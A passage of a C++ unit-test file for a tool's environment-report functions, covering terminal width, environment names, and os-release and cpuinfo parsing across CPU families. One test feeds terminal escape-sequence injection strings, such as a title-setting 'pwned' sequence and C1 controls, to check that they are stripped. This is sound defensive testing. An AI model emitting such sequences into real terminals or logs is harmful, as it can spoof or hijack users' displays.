                      {0, "0", 80},        {0, "-5", 80},    {0, "abc", 80},   {0, " 90", 80},   {0, "90x", 80},
                      {0, "10000", 10000}, {0, "10001", 80}, {0, "99999999999", 80}};
  for (const row& r : rows) EXPECT_EQ(table_columns(r.terminal, r.columns), r.width) << (r.columns ? r.columns : "unset");
}

TEST(ReportTest, EnvironmentNames) {
  struct row {
    system::environment_facts facts;
    const char* compiler;
    const char* name;
  };
  const row rows[] = {
      {{"Debian 12", "Intel(R) Core(TM) i5-7500 CPU @ 3.40GHz", 4, 15.6}, "gcc 12.2.0",
       "Debian 12 gcc 12.2.0 @ Intel Core i5-7500 3.40GHz"},  // no room for the count and the memory
      {{"Debian 12", "Intel(R) Core(TM) i5-7500 CPU @ 3.40GHz", 4, 15.6}, "clang 14",
       "Debian 12 clang 14 @ Intel Core i5-7500 3.40GHz"},
      {{"Debian 12", "Intel(R) Core(TM) i5-7500 CPU @ 3.40GHz", 4, 15.6}, "gcc 12", "Debian 12 gcc 12 @ Intel Core i5-7500 3.40GHz"},
      {{"Ubuntu 24.04", "AMD Ryzen 9 7950X 16-Core Processor", 32, 62.5}, "gcc 13.2.0",
       "Ubuntu 24.04 gcc 13.2.0 @ AMD Ryzen 9 7950X"},
      {{"Debian 12", "Neoverse-N1", 80, 256}, "gcc 12.2.0", "Debian 12 gcc 12.2.0 @ Neoverse-N1 80 threads"},
      {{"Debian 12", "Neoverse-N1", 8, 31.6}, "gcc 12", "Debian 12 gcc 12 @ Neoverse-N1 8 threads 32 GB RAM"},
      {{"Windows 11 build 22631", "13th Gen Intel(R) Core(TM) i7-13700K", 24, 31.8}, "gcc 12.0.0",
       "Windows gcc 12.0.0 @ 13th Gen Intel Core i7-13700K"},
      {{"Windows 10 build 19045", "Intel(R) Xeon(R) CPU E5-2680 v4 @ 2.40GHz", 28, 64}, "gcc 12.0.0",
       "Windows gcc 12.0.0 @ Intel Xeon E5-2680 v4 2.40GHz"},
      {{"Windows 10 build 19045", "Intel(R) Core(TM) i5-7500 CPU @ 3.40GHz", 4, 16}, "gcc 12.0.0",
       "Windows 10 gcc 12.0.0 @ Intel Core i5-7500 3.40GHz"},
      {{"", "AArch64", 8, 0}, "gcc 12.2.0", "gcc 12.2.0 @ AArch64 8 threads"},
      {{"Debian 12", "IBM z15", 8, 16}, "gcc 12.2.0", "Debian 12 gcc 12.2.0 @ IBM z15 8 threads 16 GB RAM"},
      {{"Debian 13", "sifive,u74-mc rv64imafdc", 4, 7.8}, "gcc 14.2.0", "Debian 13 gcc 14.2.0 @ sifive,u74-mc rv64imafdc"},
      {{"Debian 12", "A processor whose name goes on and on and on and on beyond any limit", 8, 8}, "gcc 12.2.0",
       "gcc 12 @ A processor whose name goes on and on and"},
  };
  for (const row& r : rows) {
    const std::string name = environment_name(r.facts, r.compiler);
    EXPECT_EQ(name, r.name);
    EXPECT_LE(name.size(), 50u) << name;
  }
}

// What /proc/cpuinfo, /etc/os-release or the registry say may hold any
// byte; the name goes into a history and onto every terminal that shows it.
TEST(ReportTest, EnvironmentNamesHoldNoControlCharacter) {
  struct row {
    system::environment_facts facts;
    std::string compiler;
    std::string name;
  };
  const std::string fffd = "\xEF\xBF\xBD";
  const row rows[] = {
      {{"Debian\x1b]0;pwned\x07 12", "AMD\tEPYC\x1b[31m", 0, 0}, "gcc 12", "Debian ]0;pwned  12 gcc 12 @ AMD EPYC [31m"},
      {{std::string("Deb\0ian", 7), "Xeon\x7f\xC2\x9B" "2J", 0, 0}, "gcc\r\n12", "Deb ian gcc  12 @ Xeon 2J"},
      {{"Debian 12", "B\xFCro \xE2\x80\xAEPC", 0, 0}, "gcc 12", "Debian 12 gcc 12 @ B" + fffd + "ro " + fffd + "PC"},
      // Cut at 50 bytes, never inside a character.
      {{"", "\xCE\xA9\xCE\xA9\xCE\xA9\xCE\xA9\xCE\xA9\xCE\xA9\xCE\xA9\xCE\xA9\xCE\xA9\xCE\xA9\xCE\xA9\xCE\xA9"
             "\xCE\xA9\xCE\xA9\xCE\xA9\xCE\xA9\xCE\xA9\xCE\xA9\xCE\xA9\xCE\xA9\xCE\xA9\xCE\xA9\xCE\xA9\xCE\xA9",
        0, 0},
       "gcc", "gcc @ \xCE\xA9\xCE\xA9\xCE\xA9\xCE\xA9\xCE\xA9\xCE\xA9\xCE\xA9\xCE\xA9\xCE\xA9\xCE\xA9\xCE\xA9"
              "\xCE\xA9\xCE\xA9\xCE\xA9\xCE\xA9\xCE\xA9\xCE\xA9\xCE\xA9\xCE\xA9\xCE\xA9\xCE\xA9\xCE\xA9"},
  };
  for (const row& r : rows) {
    SCOPED_TRACE(testing::PrintToString(r.facts.processor));
    const std::string name = environment_name(r.facts, r.compiler);
    EXPECT_EQ(name, r.name);
    for (const char c : name) {
      const auto byte = static_cast<unsigned char>(c);
      EXPECT_FALSE(byte < 0x20 || byte == 0x7F) << "a control byte";
    }
    EXPECT_EQ(name.find("\xC2\x9B"), std::string::npos) << "a C1 control";
  }
}

TEST(ReportTest, FactsFromLinuxFiles) {
  EXPECT_EQ(system::system_of_os_release("PRETTY_NAME=\"Debian GNU/Linux 12 (bookworm)\"\nNAME=\"Debian GNU/Linux\"\n"
                                         "VERSION_ID=\"12\"\n"),
            "Debian 12");
  EXPECT_EQ(system::system_of_os_release("NAME=Fedora\nVERSION_ID=40\n"), "Fedora 40");
  EXPECT_EQ(system::system_of_os_release("NAME=\"Arch Linux\"\n"), "Arch");
  EXPECT_EQ(system::system_of_os_release(""), "");
}

// /proc/cpuinfo as each family's kernel writes it, and the host's file that
// qemu-user shows to a program of another family.
TEST(ReportTest, ProcessorFromCpuinfo) {
  using system::architecture;
  const std::string x86 = "processor\t: 0\nvendor_id\t: AuthenticAMD\nmodel name\t: AMD EPYC 7763 64-Core Processor\n";
  const std::string neoverse = "processor\t: 0\nCPU implementer\t: 0x41\nCPU architecture: 8\nCPU part\t: 0xd0c\n";
  const std::string z15 =
      "vendor_id       : IBM/S390\n# processors    : 2\nbogomips per cpu: 3241.00\n"
      "features\t: esan3 zarch stfle msa ldisp eimm dfp edat etf3eh highgprs te vx vxd vxe gs vxe2 vxp sort dflt\n"
      "processor 0: version = FF,  identification = 0123A8,  machine = 8561\n"
      "processor 1: version = FF,  identification = 1123A8,  machine = 8561\n\n"
      "cpu number      : 0\ncpu MHz dynamic : 5200\nversion         : FF\nidentification  : 0123A8\n"
      "machine         : 8561\n";
  const std::string z13_old_kernel = "vendor_id       : IBM/S390\n# processors    : 1\n"
                                     "processor 0: version = FF,  identification = 0133E8,  machine = 2964\n";
  const std::string visionfive = "processor\t: 0\nhart\t\t: 1\nisa\t\t: rv64imafdc\nmmu\t\t: sv39\n"
                                 "uarch\t\t: sifive,u74-mc\nmvendorid\t: 0x489\n";
  const std::string extensions = "processor\t: 0\nhart\t\t: 0\nisa\t\t: rv64imafdcv_zicbom_zicboz_zicntr_zicsr_zifencei\n"
                                 "mmu\t\t: sv39\n";
  struct row {
    std::string cpuinfo;
    architecture family;
    std::string processor;
  };
  const row rows[] = {
      {x86, architecture::x86_64, "AMD EPYC 7763 64-Core Processor"},
      {"processor\t: 0\n", architecture::x86_64, "x86-64"},
      {neoverse, architecture::aarch64, "Neoverse-N1"},
      {"CPU implementer\t: 0x61\nCPU part\t: 0x022\n", architecture::aarch64, "Apple M1"},
      {"CPU implementer\t: 0x41\nCPU part\t: 0xfff\n", architecture::aarch64, "AArch64"},
      {"", architecture::aarch64, "AArch64"},
      {x86, architecture::aarch64, "AArch64"},
      {z15, architecture::s390x, "IBM z15"},
      {z13_old_kernel, architecture::s390x, "IBM z13"},
      {"vendor_id       : IBM/S390\nmachine         : 1234\n", architecture::s390x, "IBM Z 1234"},
      {"vendor_id       : IBM/S390\n", architecture::s390x, "s390x"},
      {x86, architecture::s390x, "s390x"},
      {neoverse, architecture::s390x, "s390x"},
      {visionfive, architecture::riscv64, "sifive,u74-mc rv64imafdc"},
      {extensions, architecture::riscv64, "rv64imafdcv"},
      {"uarch\t\t: thead,c906\n", architecture::riscv64, "thead,c906"},
      {"", architecture::riscv64, "riscv64"},
      {x86, architecture::riscv64, "riscv64"},
      {z15, architecture::riscv64, "riscv64"},
  };
  for (const row& r : rows)
    EXPECT_EQ(system::processor_of_cpuinfo(r.cpuinfo, r.family), r.processor)
        << system::architecture_name(r.family) << " reading:\n" << r.cpuinfo;
}

}  // namespace
}  // namespace corvane
